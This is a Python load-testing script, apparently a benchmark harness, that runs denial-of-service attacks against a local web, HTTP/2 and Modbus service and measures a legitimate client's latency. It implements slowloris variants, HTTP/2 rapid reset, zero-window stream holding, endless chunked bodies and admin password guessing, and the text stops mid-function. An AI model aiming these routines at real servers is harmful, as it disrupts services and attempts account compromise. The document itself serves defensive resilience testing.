#!/usr/bin/python3
"""Loads on the HTTPS port (or the GX Control Panel route, or the EVCS
Modbus server) from many loopback source addresses, with a legit client's
latency measured meanwhile: what `bench/compare` reports in its rows on slow
sign-in bodies, handshake slots, event streams, the Control Panel route and
the EVCS server, and what one can run alone against any server on loopback:

  web_attacks.py --port P [--host H] [--pid PID] --attack NAME [--seconds S] [--cookie C] [--addresses N]

Attacks (every attacker connection is refilled as soon as the server
closes it, as a determined client would):
  slow-login    4 addresses x 32 connections: the head of POST /api/login
                announcing 4096 body bytes, then one byte every 4 s;
  slow-options  the same with OPTIONS /api/status;
  slow-head     40 addresses x 32 connections: the head of POST /api/login a
                byte every 4 s;
  one-byte      40 addresses x 8 TCP connections: one TLS byte, then silence;
  trickle       20 addresses x 8 TCP connections: the header of a 512-byte
                TLS handshake record, then one byte of it every 0.1 s;
  idle-tls      100 addresses x 30 TLS connections idle after the handshake;
  streams       96 signed-in event streams (GET /api/events) from 127.0.0.1
                (needs --cookie);
  h2-rapid-reset  4 addresses x 4 HTTP/2 connections (the connection preface,
                ALPN h2 offered) opening streams (GET /api/health) and
                resetting each at once, 100 at a time, for as long as the
                server keeps the connection; the streams the server took on
                are those up to the last its GOAWAY names;
  endless-chunk 4 addresses x 1 connection: POST /api/login with a chunked
                body whose first chunk-size line never ends ("1;" and then
                64 KiB of "a" at a time, as fast as the server takes them);
  endless-trailer the same with a trailer that never ends after "0\r\n";
  chunked-login 20 addresses x 8 connections: POST /api/login with a chunked
                body, a one-byte chunk a second, for as long as the server
                reads it;
  signed-slow   4 addresses x 32 connections of one signed-in client (needs
                --cookie): the head of PUT /api/config announcing 4096 body
                bytes, then one byte every 4 s.
  h2-zero-window 4 addresses x 32 HTTP/2 connections of one signed-in client
                (needs --cookie), each with 8 streams asking for the API
                viewer's script (GET /docs/rapidoc-min.js, 648 KB, without
                accept-encoding) and never opening its window.
  bundles-30    one signed-in client from 127.0.0.1 asking for 30 support
                bundles at once on 30 connections, each read whole (needs
                --cookie; 30 a minute from an address is what the rate limit
                lets through, so the load is this one wave, waited for to
                its end however long it takes: the figure counts the
                bundles that came whole);
  bundles-4x30  the same from 4 addresses, 30 each;
  logs-tail-zero-window
                4 addresses x 32 HTTP/2 connections of one signed-in client
                (needs --cookie), each with 8 streams asking for
                GET /api/logs/tail?lines=10000 and never opening its window;
  logs-tail-unread
                4 addresses x 32 HTTP/1.1 connections of one signed-in
                client (needs --cookie), each asking for
                GET /api/logs/tail?lines=10000 on a socket with a 4 KiB
                receive buffer and never reading;
                (the last four want a large newest log file: bench/compare
                writes 4 MiB of it; they also report the server's RSS 10 s
                after the attackers have gone, and its peak from their
                first connection on to then)
  history-day-unread
                the same connections asking for a day of chart points
                unthinned (GET /api/history?window=86400&max_points=0) once
                each and never reading; it wants a full chart history
                (bench/compare runs tools/corvane_https_harness with its real
                router and --history-day) and reports the RSS as the last
                four do; its legit client is the owner's Logs view
                (GET /api/logs/tail?lines=500, signed in), which wants a
                large newest log as the last four do
  kept-file-unread
                the same connections asking for the kept settings file
                of settings recovery (GET /api/config/recovery/file) once
                each and never reading; it wants the service in settings
                recovery on a large file (bench/compare writes one of 1 MiB,
                the largest offered) and reports the RSS as the last five do
  sessions-unread
                4 addresses x 32 HTTP/1.1 connections of one signed-in
                client asking for the charging sessions (GET /api/sessions;
                bench/compare records 400 of them) once each and never
                reading (4 KiB receive buffers);
  sessions-h2-unread
                the same over 4 addresses x 32 HTTP/2 connections, one
                stream each, never opening its window;
  log-tails-h2-124x8
                4 addresses x 31 HTTP/2 connections of one signed-in client,
                each with 8 streams asking for GET /api/logs/tail?lines=10000
                and never opening its window (4 MiB of newest log);
  bundles-unread
                4 addresses x 32 HTTP/1.1 connections of one signed-in
                client asking for a support bundle once each and never
                reading (an 8 MiB newest log);
  sessions-h2-NxA (N 3, 8 or 16; A 1 or 4)
                N sessions of the account (--cookie given N times) from A
                addresses x 32 HTTP/2 connections, dealt to the sessions in
                turn, each with 8 streams asking for the charging sessions
                (GET /api/sessions) and never opening its window; a stream
                that the server resets or ends is asked again on a new one;
  slow-sessions-N (N 2, 4 or 16)
                N sessions of the account from 4 addresses x 32 HTTP/2
                connections, dealt to the sessions in turn, each with 8
                streams asking for the charging sessions whose windows start
                shut and open by 20 to 2,000 bytes each every 0.8 s (never
                still for a second); a stream the server resets or ends is
                asked again on a new one; the owner's views beside it are its
                Logs view, the Settings schema (GET /api/config/schema), the
                charging sessions, the log download and the support bundle,
                their figures as "logs", "schema", "sessions", "download" and
                "bundle";
  slow-sessions-Nx30 (N 4 or 5)
                the same with N sessions each on 30 HTTP/2 connections of an
                address of its own, each stream's window opened by 200 bytes
                every 0.8 s;
                (the last six are the owner's loads: its own client, signed
                in with a session of its own (--owner-cookie), asks for its
                Logs view (GET /api/logs/tail?lines=500) and its chart
                (GET /api/history?window=3600&max_points=5000) on a new
                connection every 0.5 s (two new connections a second from
                one address are what its handshake rate lets through);
                their figures come apart as "logs" and "chart", and the RSS
                as for the memory loads)
  bundles       one signed-in client from 127.0.0.1 fetching support
                bundles (GET /api/logs/support-bundle) one after another,
                each on a new connection (needs --cookie; the legit client
                then asks GET /api/health all the same). With the service
                on one connection thread (CORVANE_WORKER_THREADS=1) and a
                large newest log file, every probe meets a bundle being
                made; attacker_connections counts the bundles asked for;
  panel-slow-login
                40 addresses x 1 plain HTTP connection to the Control Panel
                route (--host, --port: nginx's): the head of POST /api/login
                announcing 100 body bytes and the first of them, then one
                byte a second;
  evcs-busy     8 addresses x 4 Modbus TCP connections to the EVCS server
                (every loopback place), each reading the EVCS block every
                half second, never idle.
--addresses N takes N attacker addresses in place of the attack's own number.

Sign-in loads (--password: the account's, user "admin"): wrong passwords
for "admin", each address one every 5 s (the rate limit allows 12 a minute),
each on a new connection, while the owner signs in 30 times, every 2 s from
127.0.0.200, .201 and .202 in turn (under the rate limit too):
  sign-in-250        from 250 addresses;
  sign-in-250-typo   the same, after the owner mistyped once from each of
                     its three addresses before the guessing began;
  sign-in-1000       from 1000 addresses.
A crowd of guessers, each guess from a never-seen address on a new
connection, each guesser sending its next as soon as the last is answered,
while the owner, who has not signed in since the service started, tries
once a second from 127.0.0.200 until it is signed in (the figure: the
seconds from its first try to its sign-in):
  sign-in-crowd-16, -32, -40   16, 32 or 40 guessers at once;
  sign-in-40-addresses         40 guessers, each from one address of its own.
The same owner's sign-ins beside an attack above in place of the guesses:
  sign-in-slow-head    beside slow-head;
  sign-in-signed-slow  beside signed-slow (needs --cookie);
  sign-in-h2-zero-window beside h2-zero-window (needs --cookie).
These print how many of the owner's 30 sign-ins succeeded, the owner's
answers by kind and latency, the guesses' answers by kind, and the server's
CPU and RSS.

The legit client is 127.0.0.200: a new TLS connection every half second with
one GET /api/health (or GET /api/status with --cookie), each given up to 60 s;
for panel-slow-login the same over plain HTTP through the route, for
evcs-busy a new Modbus TCP connection reading the EVCS block.
Prints one JSON object: the legit client's latencies (median, 90th
percentile, maximum, failures), the server's CPU seconds over the window and
its RSS before and at the peak (with --pid; with its children, such as
nginx's workers), and the attackers' connection
count (and, for h2-rapid-reset, the streams they opened). Runs only on loopback; the caller provides the private network
namespace (bench/compare does)."""

import argparse
import asyncio
import collections
import http.client
import json
import multiprocessing
import os
import queue
import random
import re
import signal
import socket
import ssl
import statistics
import struct
import sys
import threading
import time

LEGIT = "127.0.0.200"
PROBE_EVERY = 0.5
PROBE_TIMEOUT = 60


_CONTEXT = []


def tls_context():
    """One client context per process (making one loads the CA store)."""
    if not _CONTEXT or _CONTEXT[0][0] != os.getpid():
        ctx = ssl.SSLContext(ssl.PROTOCOL_TLS_CLIENT)
        ctx.check_hostname = False
        ctx.verify_mode = ssl.CERT_NONE
        _CONTEXT[:] = [(os.getpid(), ctx)]
    return _CONTEXT[0][1]


def open_tls(port, source):
    """A TLS connection to the service on `port` from the address `source`."""
    return asyncio.open_connection("127.0.0.1", port, ssl=tls_context(), local_addr=(source, 0),
                                   server_hostname="localhost")


def sources(count):
    """`count` attacker addresses, 127.0.1.1 onwards (none of them 127.0.0.x)."""
    return [f"127.0.{1 + i // 250}.{1 + i % 250}" for i in range(count)]


# ---------------------------------------------------------------- attackers

async def _wait_closed(reader, seconds=None):
    """True once the server has closed the connection (within `seconds`)."""
    try:
        data = await asyncio.wait_for(reader.read(65536), seconds)
        while data:
            data = await asyncio.wait_for(reader.read(65536), seconds)
        return True
    except asyncio.TimeoutError:
        return False
    except (OSError, ssl.SSLError, asyncio.IncompleteReadError):
        return True


async def drip(port, source, head, every, piece):
    """Sends `head` and then `piece` every `every` seconds until the server
    ends the connection."""
    reader, writer = await open_tls(port, source)
    try:
        writer.write(head)
        await writer.drain()
        while not await _wait_closed(reader, every):
            writer.write(piece)
            await writer.drain()
    finally:
        writer.close()


async def slow_body(port, source, head):
    await drip(port, source, head, 4, b"x")


async def slow_head(port, source, head):
    """Sends `head` a byte every 4 s until the server ends the connection."""
    reader, writer = await open_tls(port, source)
    try:
        for i in range(len(head)):
            writer.write(head[i:i + 1])
            await writer.drain()
            if await _wait_closed(reader, 4):
                return
        await _wait_closed(reader)
    finally:
        writer.close()


async def endless(port, source, head):
    """Sends `head` and then 64 KiB of "a" at a time until the server ends
    the connection."""
    reader, writer = await open_tls(port, source)
    piece = b"a" * 65536
    try:
        writer.write(head)
        while not (reader.at_eof() or writer.is_closing()):
            writer.write(piece)
            await writer.drain()
    finally:
        writer.close()


async def slow_chunks(port, source, head):
    """A chunk of one byte a second after `head`."""
    await drip(port, source, head, 1, b"1\r\n{\r\n")


async def one_byte(port, source):
    reader, writer = await asyncio.open_connection("127.0.0.1", port, local_addr=(source, 0))
    try:
        writer.write(b"\x16")
        await writer.drain()
        await _wait_closed(reader)
    finally:
        writer.close()


async def trickle(port, source):
    reader, writer = await asyncio.open_connection("127.0.0.1", port, local_addr=(source, 0))
    try:
        writer.write(b"\x16\x03\x01\x02\x00")  # a handshake record of 512 bytes
        await writer.drain()
        while not await _wait_closed(reader, 0.1):
            writer.write(b"\x01")
            await writer.drain()
    finally:
        writer.close()


async def idle_tls(port, source):
    reader, writer = await open_tls(port, source)
    try:
        await _wait_closed(reader)
    finally:
        writer.close()


async def stream(port, source, cookie):
    reader, writer = await open_tls(port, source)
    try:
        writer.write(f"GET /api/events HTTP/1.1\r\nHost: localhost\r\nCookie: {cookie}\r\n\r\n".encode())
        await writer.drain()
        await _wait_closed(reader)
    finally:
        writer.close()


_H2_CONTEXT = []


def h2_context():
    """A client context that offers HTTP/2 (nginx serves it only when it is
    negotiated; corvane negotiates nothing and takes the preface)."""
    if not _H2_CONTEXT or _H2_CONTEXT[0][0] != os.getpid():
        ctx = ssl.SSLContext(ssl.PROTOCOL_TLS_CLIENT)
        ctx.check_hostname = False
        ctx.verify_mode = ssl.CERT_NONE
        ctx.set_alpn_protocols(["h2"])
        _H2_CONTEXT[:] = [(os.getpid(), ctx)]
    return _H2_CONTEXT[0][1]


def _frame(kind, flags, stream, payload=b""):
    return struct.pack(">I", len(payload))[1:] + bytes([kind, flags]) + struct.pack(">I", stream) + payload


# GET /api/health: the static table's GET, https and :path "/" replaced by a
# literal path; :authority localhost.
_H2_BLOCK = b"\x82\x87\x04\x0b/api/health\x01\x09localhost"
_H2_RESETS_PER_WRITE = 100


def _goaway_last_stream(received):
    """The last stream a GOAWAY among the server's frames in `received`
    names, or None."""
    at, last = 0, None
    while at + 9 <= len(received):
        length = int.from_bytes(received[at:at + 3], "big")
        if at + 9 + length > len(received):
            break
        if received[at + 3] == 0x7 and length >= 8:
            last = int.from_bytes(received[at + 9:at + 13], "big") & 0x7FFFFFFF
        at += 9 + length
    return last


async def h2_rapid_reset(port, source, streams):
    """Counts in `streams` the streams the server took on before it ended the
    connection (those up to the last stream its GOAWAY names)."""
    reader, writer = await asyncio.open_connection("127.0.0.1", port, ssl=h2_context(), local_addr=(source, 0),
                                                   server_hostname="localhost")
    received = b""
    try:
        writer.write(b"PRI * HTTP/2.0\r\n\r\nSM\r\n\r\n" + _frame(0x4, 0, 0))
        stream = 1
        while stream < 2**31 - 2 * _H2_RESETS_PER_WRITE:
            batch = []
            for _ in range(_H2_RESETS_PER_WRITE):
                batch.append(_frame(0x1, 0x5, stream, _H2_BLOCK))  # HEADERS, END_STREAM | END_HEADERS
                batch.append(_frame(0x3, 0, stream, b"\x00\x00\x00\x08"))  # RST_STREAM CANCEL
                stream += 2
            writer.write(b"".join(batch))
            await writer.drain()
            # What the server sent meanwhile is kept for its GOAWAY; its end
            # ends this connection.
            try:
                while True:
                    data = await asyncio.wait_for(reader.read(65536), 0.001)
                    if not data:
                        return
                    if len(received) < 1 << 20:
                        received += data
            except asyncio.TimeoutError:
                pass
    finally:
        last = _goaway_last_stream(received)
        if last is not None:
            streams.value += (last + 1) // 2
        writer.close()


def _hpack_length(n, prefix=7):
    """An HPACK integer with a `prefix`-bit prefix (RFC 7541 5.1), flags 0."""
    top = (1 << prefix) - 1
    if n < top:
        return bytes([n])
    out, n = [top], n - top
    while n >= 128:
        out.append(n % 128 + 128)
        n //= 128
    return bytes(out + [n])


def _hpack_literal(name, value):
    """A field as a literal without indexing, its name new (RFC 7541 6.2.2)."""
    return b"\x00" + _hpack_length(len(name)) + name + _hpack_length(len(value)) + value


VIEWER_SCRIPT = b"/docs/rapidoc-min.js"
LOG_TAIL = b"/api/logs/tail?lines=10000"
HISTORY_DAY = b"/api/history?window=86400&max_points=0"
KEPT_FILE = b"/api/config/recovery/file"
SESSIONS = b"/api/sessions"
SUPPORT_BUNDLE = b"/api/logs/support-bundle"
# What the owner's Logs view asks for first, and its chart.
LOGS_VIEW = "/api/logs/tail?lines=500"
CHART = "/api/history?window=3600&max_points=5000"
# The loads of one signed-in client beside which the owner (a client of its
# own, with a session of its own) asks for its Logs view and its chart.
# The loads of several sessions of the one account, each session's
# connections asking for the charging sessions and reading nothing: name,
# (sessions, addresses).
SESSION_LOADS = {f"sessions-h2-{n}x{a}": (n, a) for a in (1, 4) for n in (3, 8, 16)}
# Sessions that read their answers very slowly: each stream's window opened
# by SLOW_SIP bytes (at random within) every SLOW_EVERY seconds, never still
# for a second, from 4 addresses.
SLOW_LOADS = {f"slow-sessions-{n}": (n, 4) for n in (2, 4, 16)}
# Sessions each on connections of its own address (the number of them), 8
# streams each whose windows open by 200 bytes every SLOW_EVERY seconds.
OWN_ADDRESS_LOADS = {f"slow-sessions-{n}x30": (n, 30) for n in (4, 5)}
SLOW_LOADS.update({name: (n, n) for name, (n, _) in OWN_ADDRESS_LOADS.items()})
SESSION_LOADS.update(SLOW_LOADS)
SLOW_SIP = (20, 2000)
OWN_ADDRESS_SIP = (200, 200)
SLOW_EVERY = 0.8
OWNER_LOADS = ("sessions-unread", "sessions-h2-unread", "log-tails-h2-124x8", "bundles-unread", *SESSION_LOADS)
OWNER_PATHS = {"logs": LOGS_VIEW, "chart": CHART}
# Beside the slow sessions, the owner's Logs view, its two downloads, the
# Settings schema and the charging sessions list.
# The views first: the downloads meet their rate limit over a long window.
DOWNLOAD_PATHS = {"logs": LOGS_VIEW, "schema": "/api/config/schema", "sessions": SESSIONS.decode(),
                  "download": "/api/logs/download", "bundle": "/api/logs/support-bundle"}


def owner_paths(name):
    """The owner's views measured beside load `name`."""
    return DOWNLOAD_PATHS if name in SLOW_LOADS else OWNER_PATHS
# The loads whose signed-in legit client asks for something else than its
# status.
PROBE_PATHS = {"history-day-unread": LOGS_VIEW}
H2_ZERO_WINDOW_STREAMS = 8


async def h2_zero_window(port, source, cookie, path=VIEWER_SCRIPT, streams=H2_ZERO_WINDOW_STREAMS):
    """One HTTP/2 connection asking for `path` (the viewer's script) on
    `streams` streams (8) and never opening its window, held until the
    server ends it."""
    reader, writer = await asyncio.open_connection("127.0.0.1", port, ssl=h2_context(), local_addr=(source, 0),
                                                   server_hostname="localhost")
    # GET, https; :path and :authority literal with indexed names; the cookie.
    block = (b"\x82\x87\x04" + _hpack_length(len(path)) + path + b"\x01\x09localhost" +
             _hpack_literal(b"cookie", cookie.encode()))
    try:
        frames = [b"PRI * HTTP/2.0\r\n\r\nSM\r\n\r\n", _frame(0x4, 0, 0)]
        frames += [_frame(0x1, 0x5, 1 + 2 * i, block) for i in range(streams)]
        writer.write(b"".join(frames))
        await writer.drain()
        await _wait_closed(reader)
    finally:
        writer.close()


def _h2_ended_streams(received):
    """The streams among the server's whole frames at the start of
    `received` that it reset or ended (RST_STREAM, or END_STREAM on HEADERS
    or DATA), whether it sent a GOAWAY, and the bytes after those frames."""
    at, ended, away = 0, 0, False
    while at + 9 <= len(received):
        length = int.from_bytes(received[at:at + 3], "big")
        if at + 9 + length > len(received):
            break
        kind, flags = received[at + 3], received[at + 4]
        if kind == 0x3 or (kind in (0x0, 0x1) and flags & 0x1):
            ended += 1
        away = away or kind == 0x7
        at += 9 + length
    return ended, away, received[at:]


async def h2_unread_asking(port, source, cookie, path, streams=H2_ZERO_WINDOW_STREAMS):
    """One HTTP/2 connection asking for `path` on `streams` streams and never
    opening a window; each stream the server resets or ends is asked again
    on a new one, until the server ends the connection."""
    reader, writer = await asyncio.open_connection("127.0.0.1", port, ssl=h2_context(), local_addr=(source, 0),
                                                   server_hostname="localhost")
    block = (b"\x82\x87\x04" + _hpack_length(len(path)) + path + b"\x01\x09localhost" +
             _hpack_literal(b"cookie", cookie.encode()))
    next_id = [1]

    def ask(count):
        frames = [_frame(0x1, 0x5, next_id[0] + 2 * i, block) for i in range(count)]
        next_id[0] += 2 * count
        return b"".join(frames)

    try:
        writer.write(b"PRI * HTTP/2.0\r\n\r\nSM\r\n\r\n" + _frame(0x4, 0, 0) + ask(streams))
        await writer.drain()
        received = b""
        while next_id[0] < 2**31 - 2 * streams:
            data = await reader.read(65536)
            if not data:
                return
            ended, away, received = _h2_ended_streams(received + data)
            if away:
                await _wait_closed(reader)
                return
            if ended:
                writer.write(ask(ended))
                await writer.drain()
    finally:
        writer.close()


def _h2_ended_ids(received):
    """The streams among the server's whole frames at the start of
    `received` that it reset or ended, whether it sent a GOAWAY, and the
    bytes after those frames."""
    at, ended, away = 0, [], False
    while at + 9 <= len(received):
        length = int.from_bytes(received[at:at + 3], "big")
        if at + 9 + length > len(received):
            break
        kind, flags = received[at + 3], received[at + 4]
        sid = int.from_bytes(received[at + 5:at + 9], "big") & 0x7FFFFFFF
        if kind == 0x3 or (kind in (0x0, 0x1) and flags & 0x1):
            ended.append(sid)
        away = away or kind == 0x7
        at += 9 + length
    return ended, away, received[at:]


async def h2_slow_asking(port, source, cookie, path, streams=H2_ZERO_WINDOW_STREAMS, sip=SLOW_SIP):
    """One HTTP/2 connection asking for `path` on `streams` streams whose
    windows start shut and open by SLOW_SIP bytes each every SLOW_EVERY
    seconds (the connection's by their sum); each stream the server resets
    or ends is asked again on a new one, until the server ends the
    connection."""
    rnd = random.Random(f"{source} {port} {cookie}")
    reader, writer = await asyncio.open_connection("127.0.0.1", port, ssl=h2_context(), local_addr=(source, 0),
                                                   server_hostname="localhost")
    block = (b"\x82\x87\x04" + _hpack_length(len(path)) + path + b"\x01\x09localhost" +
             _hpack_literal(b"cookie", cookie.encode()))
    next_id = [1]
    open_ids = set()

    def ask(count):
        ids = [next_id[0] + 2 * i for i in range(count)]
        next_id[0] += 2 * count
        open_ids.update(ids)
        return b"".join(_frame(0x1, 0x5, i, block) for i in ids)

    try:
        # SETTINGS_INITIAL_WINDOW_SIZE 0: each stream's window opens only as
        # it is sipped.
        writer.write(b"PRI * HTTP/2.0\r\n\r\nSM\r\n\r\n" + _frame(0x4, 0, 0, b"\x00\x04\x00\x00\x00\x00") +
                     ask(streams))
        await writer.drain()
        received = b""
        due = time.monotonic() + SLOW_EVERY
        while next_id[0] < 2**31 - 2 * streams:
            try:
                data = await asyncio.wait_for(reader.read(65536), max(0.01, due - time.monotonic()))
                if not data:
                    return
                ended, away, received = _h2_ended_ids(received + data)
                if away:
                    await _wait_closed(reader)
                    return
                ended = [i for i in ended if i in open_ids]
                if ended:
                    open_ids.difference_update(ended)
                    writer.write(ask(len(ended)))
            except asyncio.TimeoutError:
                pass
            if time.monotonic() >= due:
                sips = {sid: rnd.randint(*sip) for sid in open_ids}
                writer.write(b"".join(_frame(0x8, 0, sid, n.to_bytes(4, "big")) for sid, n in sips.items()) +
                             _frame(0x8, 0, 0, max(1, sum(sips.values())).to_bytes(4, "big")))
                due = time.monotonic() + SLOW_EVERY
            await writer.drain()
    finally:
        writer.close()


async def panel_slow_login(host, port, source):
    reader, writer = await asyncio.open_connection(host, port, local_addr=(source, 0))
    try:
        writer.write(b"POST /api/login HTTP/1.1\r\nHost: gx\r\nContent-Type: application/json\r\n"
                     b"Content-Length: 100\r\n\r\n{")
        await writer.drain()
        while not await _wait_closed(reader, 1):
            writer.write(b" ")
            await writer.drain()
    finally:
        writer.close()


EVCS_READ = (5000, 50)


def modbus_read_request(tid):
    return struct.pack(">HHHBBHH", tid & 0xFFFF, 0, 6, 1, 3, *EVCS_READ)


async def evcs_busy(host, port, source):
    reader, writer = await asyncio.open_connection(host, port, local_addr=(source, 0))
    try:
        tid = 0
        while True:
            tid += 1
            writer.write(modbus_read_request(tid))
            await writer.drain()
            head = await reader.readexactly(6)
            await reader.readexactly(struct.unpack(">H", head[4:6])[0])
            await asyncio.sleep(0.5)
    finally:
        writer.close()


CHUNKED_LOGIN = (b"POST /api/login HTTP/1.1\r\nHost: localhost\r\nContent-Type: application/json\r\n"
                 b"Transfer-Encoding: chunked\r\n\r\n")


async def bundle(port, source, cookie):
    """One support bundle, read whole."""
    reader, writer = await open_tls(port, source)
    try:
        writer.write(f"GET /api/logs/support-bundle HTTP/1.1\r\nHost: localhost\r\nCookie: {cookie}\r\n"
                     "Connection: close\r\n\r\n".encode())
        await writer.drain()
        status = (await reader.readuntil(b"\r\n\r\n")).split(b"\r\n", 1)[0]
        if b" 200 " not in status:
            # Not a load at all: the attacker stops (its count stays low).
            raise RuntimeError(f"the support bundle was answered {status!r}")
        await _wait_closed(reader)
    finally:
        writer.close()


async def bundle_once(port, source, cookie, whole):
    """One support bundle, read whole: counted in `whole` when it came with
    200 and all the bytes its content-length announced. A connection the
    server ends before its handshake is done (too many waiting at once) is
    opened again; the request goes once."""
    while True:
        try:
            reader, writer = await open_tls(port, source)
            break
        except (OSError, ssl.SSLError):
            await asyncio.sleep(0.05)
    try:
        writer.write(f"GET /api/logs/support-bundle HTTP/1.1\r\nHost: localhost\r\nCookie: {cookie}\r\n"
                     "Connection: close\r\n\r\n".encode())
        await writer.drain()
        head = (await reader.readuntil(b"\r\n\r\n")).decode("latin-1").lower()
        length = re.search(r"\r\ncontent-length: *(\d+)", head)
        if head.startswith("http/1.1 200 ") and length:
            body = await reader.readexactly(int(length.group(1)))
            if body.startswith(b"PK\x03\x04"):
                whole.value += 1
                return
        print(f"web_attacks: a support bundle from {source} was answered {head.split(chr(13))[0]!r}",
              file=sys.stderr)
        await _wait_closed(reader)
    except (OSError, ssl.SSLError, asyncio.IncompleteReadError) as e:
        print(f"web_attacks: a support bundle from {source} did not come: {e!r}", file=sys.stderr)
    finally:
        writer.close()


def _send_unread(port, source, head):
    """A blocking TLS connection from `source` whose socket takes at most
    4 KiB, after it has sent `head`."""
    sock = socket.socket(socket.AF_INET, socket.SOCK_STREAM)
    try:
        sock.setsockopt(socket.SOL_SOCKET, socket.SO_RCVBUF, 4096)
        sock.bind((source, 0))
        sock.settimeout(PROBE_TIMEOUT)
        sock.connect(("127.0.0.1", port))
        tls = tls_context().wrap_socket(sock, server_hostname="localhost")
    except (OSError, ssl.SSLError):
        sock.close()
        raise
    try:
        tls.sendall(head)
    except (OSError, ssl.SSLError):
        tls.close()
        raise
    return tls


async def unread(port, source, head):
    """Sends `head` on a connection whose socket takes at most 4 KiB and
    reads nothing of the answer, until the attack ends. A blocking socket
    that is never read from (an asyncio stream would go on taking the
    answer's bytes into its TLS layer)."""
    tls = await asyncio.get_running_loop().run_in_executor(None, _send_unread, port, source, head)
    try:
        await asyncio.sleep(3600)
    finally:
        tls.close()


async def guess(port, source, every, counts):
    """One wrong sign-in on a new connection, then the rest of `every`."""
    started = time.monotonic()
    body = json.dumps({"username": "admin", "password": "wrong"}).encode()
    reader, writer = await open_tls(port, source)
    try:
        writer.write(b"POST /api/login HTTP/1.1\r\nHost: localhost\r\nContent-Type: application/json\r\n"
                     b"Connection: close\r\nContent-Length: %d\r\n\r\n%s" % (len(body), body))
        await writer.drain()
        answer = b""
        try:
            while True:
                data = await reader.read(65536)
                if not data:
                    break
                answer += data
        except (OSError, ssl.SSLError):
            pass
        counts[answer_kind(answer)] += 1
    finally:
        writer.close()
    await asyncio.sleep(max(0.0, started + every - time.monotonic()))


def answer_kind(answer):
    """A sign-in answer's kind: its status, and for 429 whose refusal."""
    head = answer.split(b"\r\n", 1)[0].split()
    if len(head) < 2:
        return "no answer"
    status = head[1].decode()
    if status == "429":
        return "429 rate limit" if b"rate_limited" in answer else "429 sign-in"
    return status


SIGN_IN_LOADS = {
    # name: (guessing addresses, seconds between one address's guesses, the owner mistyped first)
    "sign-in-250": (250, 5.0, False),
    "sign-in-250-typo": (250, 5.0, True),
    "sign-in-1000": (1000, 5.0, False),
}
# name: the attack beside which the owner signs in.
SIGN_INS_BESIDE = {
    "sign-in-slow-head": "slow-head",
    "sign-in-signed-slow": "signed-slow",
    "sign-in-h2-zero-window": "h2-zero-window",
}
OWNERS = ("127.0.0.200", "127.0.0.201", "127.0.0.202")
OWNER_SIGN_INS = 30
OWNER_EVERY = 2.0


def plan(name, cookie, addresses=None, host="127.0.0.1"):
    """(addresses, connections per address, behaviour(port, source))."""
    count, per, behaviour = _plan(name, cookie, host)
    if name in ("streams", "bundles", "bundles-30"):
        return count, per, behaviour
    return sources(addresses or count), per, behaviour


def _plan(name, cookie, host):
    if name == "endless-chunk":
        return 4, 1, lambda port, src: endless(port, src, CHUNKED_LOGIN + b"1;")
    if name == "endless-trailer":
        return 4, 1, lambda port, src: endless(port, src, CHUNKED_LOGIN + b"2\r\n{}\r\n0\r\nx-trailer: ")
    if name == "big-login":
        head = (b"POST /api/login HTTP/1.1\r\nHost: localhost\r\nContent-Type: application/json\r\n"
                b"Content-Length: 2097151\r\n\r\n")
        return 4, 13, lambda port, src: endless(port, src, head)
    if name == "chunked-login":
        return 20, 8, lambda port, src: slow_chunks(port, src, CHUNKED_LOGIN)
    if name == "signed-slow":
        head = (f"PUT /api/config HTTP/1.1\r\nHost: localhost\r\nCookie: {cookie}\r\n"
                "Content-Type: application/json\r\nContent-Length: 4096\r\n\r\n").encode()
        return 4, 32, lambda port, src: slow_body(port, src, head)
    if name in ("slow-login", "slow-options"):
        method, path = ("POST", "/api/login") if name == "slow-login" else ("OPTIONS", "/api/status")
        head = (f"{method} {path} HTTP/1.1\r\nHost: localhost\r\nContent-Type: application/json\r\n"
                "Content-Length: 4096\r\n\r\n").encode()
        return 4, 32, lambda port, src: slow_body(port, src, head)
    if name == "slow-head":
        head = (b"POST /api/login HTTP/1.1\r\nHost: localhost\r\nContent-Type: application/json\r\n"
                b"Content-Length: 40\r\n\r\n")
        return 40, 32, lambda port, src: slow_head(port, src, head)
    if name == "one-byte":
        return 40, 8, one_byte
    if name == "trickle":
        return 20, 8, trickle
    if name == "idle-tls":
        return 100, 30, idle_tls
    if name == "streams":
        return ["127.0.0.1"], 96, lambda port, src: stream(port, src, cookie)
    if name == "h2-rapid-reset":
        return 4, 4, None
    if name == "h2-zero-window":
        return 4, 32, lambda port, src: h2_zero_window(port, src, cookie)
    if name == "bundles":
        return ["127.0.0.1"], 1, lambda port, src: bundle(port, src, cookie)
    if name == "bundles-30":
        return ["127.0.0.1"], 30, None  # bundle_once, in _attacker
    if name == "bundles-4x30":
        return 4, 30, None
    if name == "logs-tail-zero-window":
        return 4, 32, lambda port, src: h2_zero_window(port, src, cookie, LOG_TAIL)
    if name == "logs-tail-unread":
        head = (f"GET {LOG_TAIL.decode()} HTTP/1.1\r\nHost: localhost\r\nCookie: {cookie}\r\n\r\n").encode()
        return 4, 32, lambda port, src: unread(port, src, head)
    if name == "history-day-unread":
        head = (f"GET {HISTORY_DAY.decode()} HTTP/1.1\r\nHost: localhost\r\nCookie: {cookie}\r\n\r\n").encode()
        return 4, 32, lambda port, src: unread(port, src, head)
    if name == "kept-file-unread":
        head = (f"GET {KEPT_FILE.decode()} HTTP/1.1\r\nHost: localhost\r\nCookie: {cookie}\r\n\r\n").encode()
        return 4, 32, lambda port, src: unread(port, src, head)
    if name == "sessions-unread":
        head = (f"GET {SESSIONS.decode()} HTTP/1.1\r\nHost: localhost\r\nCookie: {cookie}\r\n\r\n").encode()
        return 4, 32, lambda port, src: unread(port, src, head)
    if name == "sessions-h2-unread":
        return 4, 32, lambda port, src: h2_zero_window(port, src, cookie, SESSIONS, 1)
    if name == "log-tails-h2-124x8":
        return 4, 31, lambda port, src: h2_zero_window(port, src, cookie, LOG_TAIL)
    if name == "bundles-unread":
        head = (f"GET {SUPPORT_BUNDLE.decode()} HTTP/1.1\r\nHost: localhost\r\nCookie: {cookie}\r\n\r\n"
                ).encode()
        return 4, 32, lambda port, src: unread(port, src, head)
    if name in OWN_ADDRESS_LOADS:
        return (OWN_ADDRESS_LOADS[name][0], OWN_ADDRESS_LOADS[name][1],
                lambda port, src: h2_slow_asking(port, src[0], src[1], SESSIONS, sip=OWN_ADDRESS_SIP))
    if name in SLOW_LOADS:
        return SLOW_LOADS[name][1], 32, lambda port, src: h2_slow_asking(port, src[0], src[1], SESSIONS)
    if name in SESSION_LOADS:
        # Each connection's source is its address and its session's cookie.
        return SESSION_LOADS[name][1], 32, lambda port, src: h2_unread_asking(port, src[0], src[1], SESSIONS)
    if name == "panel-slow-login":
